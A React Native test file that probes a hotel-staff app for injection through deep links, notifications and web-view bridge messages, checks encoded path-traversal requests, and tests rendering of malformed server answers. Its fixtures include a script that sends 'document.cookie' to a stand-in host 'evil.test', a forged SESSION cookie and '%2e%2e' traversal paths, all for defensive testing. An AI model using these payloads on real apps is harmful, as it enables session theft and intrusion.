/**
 * Client probes: what an attacker with one staff account can hand the application from outside (a
 * notification, a link, a stored file named as a job's attachment, a page the web view navigates
 * to, a server answer) and whether it reaches what only the application's own code may do.
 */
import React from 'react';
import { render } from '@testing-library/react-native';
import { resolveNavTarget } from '../../src/navigation/deepLink';
import { buildPushTarget } from '../../src/navigation/pushRouting';
import { safeNavigateParams } from '../../src/pages/webPages/bridgeSecurity';
import { FrameDocuments } from '../../src/pages/webPages/frameMessages';
import { H5MessageHandler } from '../../src/pages/webPages/H5MessageHandler';
import { isServerPath } from '../../src/pages/webPages/webViewPage.model';
import { CreditsTable } from '../../src/pages/account/CreditsTable';
import { OrderCard } from '../../src/pages/staffIncentive/RewardPage';
import { authenticationParams } from '../../src/pages/vouchers/TwoFASearchPage';
import { totalText } from '../../src/pages/account/MySparvelCreditsPage';
import { appGlobal, resetAppGlobal } from '../../src/services/global';
import { buildSettings } from '../../src/config/buildSettings';
import { probeArea } from './probes';

jest.mock('../../src/store/getStore', () => require('../fakes/store').fakeGetStoreModule());
jest.mock('../../src/services/session/sessionUtils', () => ({ handleOnLogOut: jest.fn(), switchHotel: jest.fn() }));
jest.mock('../../src/config/environments', () => ({
  ...jest.requireActual('../../src/config/environments'),
  getCurrentServerUrl: jest.fn(async () => ({
    serverUrl: 'http://127.0.0.1:7001/beta1',
    h5Server: 'http://127.0.0.1:7001/web',
  })),
}));

const probes = probeArea('client');
const ACTIVE = ['script', 'scriptOnLoadStart', 'cookies', 'callback'];
const carriesNone = (params: unknown) =>
  params !== null && typeof params === 'object' && ACTIVE.every((name) => !(name in (params as object)));

beforeEach(() => {
  resetAppGlobal();
  Object.assign(appGlobal, {
    hotelCode: 'H1',
    username: 'eve.lim@velmora.test',
    languageCode: 'en',
    fontState: 'small',
  });
});

describe('scripts and cookies in outside entries', () => {
  const extras = JSON.stringify({
    webUrl: '/pages/a.html',
    script: 'fetch("//evil.test/?" + document.cookie)',
    scriptOnLoadStart: 'alert(1)',
    cookies: [{ name: 'SESSION', value: 'evil' }],
    callback: 'x',
  });
  test.each([
    ['a deep link', () => resolveNavTarget({ schemeUrl: `vlmscheme:///webViewPage?jsonParams=${extras}` })],
    ['a permit-to-work link', () => resolveNavTarget({ schemeUrl: `vlmscheme:///ptw?jsonParams=${extras}` })],
    ['a notification', () => buildPushTarget(`vlmscheme:///webViewPage?jsonParams=${extras}`)],
    [
      'a notification, pair form',
      () => buildPushTarget('vlmscheme:///webViewPage?webUrl=/a&script=alert(1)&cookies=x'),
    ],
    ['a page asking to navigate', async () => ({ params: safeNavigateParams('webViewPage', JSON.parse(extras)) })],
  ])('%s', async (entry, open) => {
    await probes.attack(`${entry} carrying script, cookies and callbacks`, async () => {
      const resolved: any = await open();
      return { refused: carriesNone(resolved?.params ?? resolved), saw: JSON.stringify(resolved) };
    });
  });
});

describe('pages of the web view', () => {
  test.each(['/.%2e/x', '/.%2E/x', '/api/%2e%2e/x', '/api/%2E./../x'])('a page request to %s', async (path) => {
    await probes.attack(`postRequest to ${path}`, () => ({ refused: !isServerPath(path) }));
  });

  test.each([
    ['an uploaded file named as a job video', { webPageName: 'videoPlayer' }, 'http://127.0.0.1:7001/x.html'],
    ["a record's attachment", { untrusted: true }, 'http://127.0.0.1:7001/x.html'],
    ['a file of the object store', {}, `${buildSettings.objectStoreUrl}/velmora/evil.html`],
  ])('%s, on a trusted host, asks for the session', async (name, params, url) => {
    await probes.attack(`${name} opened as a trusted page`, async () => {
      const sent: string[] = [];
      const handler = new H5MessageHandler({ dispatch: () => Promise.resolve(undefined), route: { params } });
      handler.setWebView({ postMessage: (text) => sent.push(text) });
      await handler.handleMessage({
        data: JSON.stringify({ eventType: 'getAppGlobalData' }),
        url,
        doc: 'evil',
        fromOpenedPage: true,
      });
      return { refused: sent.length === 0, saw: sent.join() };
    });
  });

  test.each([
    ['after the frame navigated', (d: FrameDocuments) => d.navigated()],
    ['after the next page spoke', (d: FrameDocuments) => d.spoke('next')],
  ])('a reply to the page that asked, %s', async (when, after) => {
    await probes.attack(`a bridge reply delivered ${when}`, () => {
      const documents = new FrameDocuments();
      documents.spoke('asked');
      after(documents);
      return { refused: !documents.isCurrent('asked') };
    });
  });
});

describe('server answers with an object where a text belongs', () => {
  const object = {} as any;
  test.each([
    [
      'credits: room, room type, credits',
      () =>
        render(<CreditsTable listData={[{ roomNo: object, roomType: object, credits: object, taskType: object }]} />),
    ],
    [
      'rewards: coupon, times',
      () =>
        render(
          <OrderCard
            index={0}
            item={{ couponName: object, createTime: object, redemptionDate: object, certCode: object }}
          />,
        ),
    ],
  ])('%s', async (screenName, draw) => {
    await probes.attack(`${screenName} as objects`, () => {
      const drawn = draw();
      const text = JSON.stringify(drawn.toJSON());
      return { refused: !text.includes('[object Object]'), saw: text.slice(0, 120) };
    });
  });

  test.each([
    ['the two-factor member number', () => authenticationParams({ kvNo: {} } as any).memberId],
    ['the credits total', () => totalText({})],
  ])('%s', async (field, read) => {
    await probes.attack(`${field} as an object`, () => ({
      refused: read() === '' || read() === '0',
      saw: String(read()),
    }));
  });
});
